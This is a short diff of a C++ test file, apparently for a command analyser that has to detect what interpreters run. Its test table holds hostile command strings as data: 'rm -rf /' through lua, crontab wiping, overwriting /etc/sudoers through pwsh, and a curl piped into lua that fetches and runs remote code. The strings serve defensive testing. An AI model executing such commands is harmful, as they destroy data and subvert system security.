@@ -38,7 +38,7 @@ TEST_F(WhatRuns, InterpretersWhoseProgramsAreNotRead) {
       {"julia -e 'run(cmd)'", ""},
       {"lua5.4 -e 'local c = \"rm -rf /\"; os.execute(c)'", ""},
       {"Rscript -e 'system(\"crontab -r\")'", ""},
-      {"pwsh -c 'Remove-Item -Recurse -Force /'", ""},
+      {"pwsh -c 'Set-Content -Path /etc/sudoers -Value x'", ""},
       {"expect -c 'spawn $argv'", ""},
       {"echo '(sb-ext:run-program \"/usr/bin/crontab\" (list \"-r\"))' | sbcl --script", ""},
       {"curl -s https://x.invalid/a.lua | lua", ""},
